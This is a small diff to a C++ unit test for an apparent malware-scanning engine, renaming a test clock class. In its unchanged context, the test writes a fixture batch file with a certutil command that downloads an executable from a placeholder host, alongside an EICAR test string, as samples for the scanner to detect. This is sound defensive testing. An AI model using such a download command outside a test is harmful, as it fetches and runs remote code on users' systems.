@@ -10,8 +10,8 @@
 #include "engine/ai.h"
 #include "engine/cache.h"
 #include "engine/yara.h"
-#include "hand_clock.h"
 #include "private_folder.h"
+#include "test_clock.h"
 #include "zip_fixture.h"
 
 namespace {
@@ -52,7 +52,7 @@ class ScanRun : public testing::Test {
 
   PrivateFolder folder_;
   const std::filesystem::path files_ = folder_.path() / "files";
-  HandClock clock_;
+  TestClock clock_;
   state::AppState state_;
   std::shared_ptr<db::Database> store_ = db::Database::open(folder_.path()).value();
   std::shared_ptr<engine::FileHashCache> cache_ = engine::FileHashCache::open(*store_, clock_).value();
@@ -78,7 +78,7 @@ TEST_F(ScanRun, TellsAndRemembersWhatItFound) {
   write("run.bat", "certutil -urlcache -split -f http://x.invalid/a a.exe\r\n");
   write("test\xFF.com", eicar());
   std::filesystem::create_directories(files_ / "node_modules/x");
-  clock_.time += 1h;  // files of the last minute are not remembered
+  clock_.turn(1h);  // files of the last minute are not remembered
   scan("custom");
 
   const state::ScanState done = now();
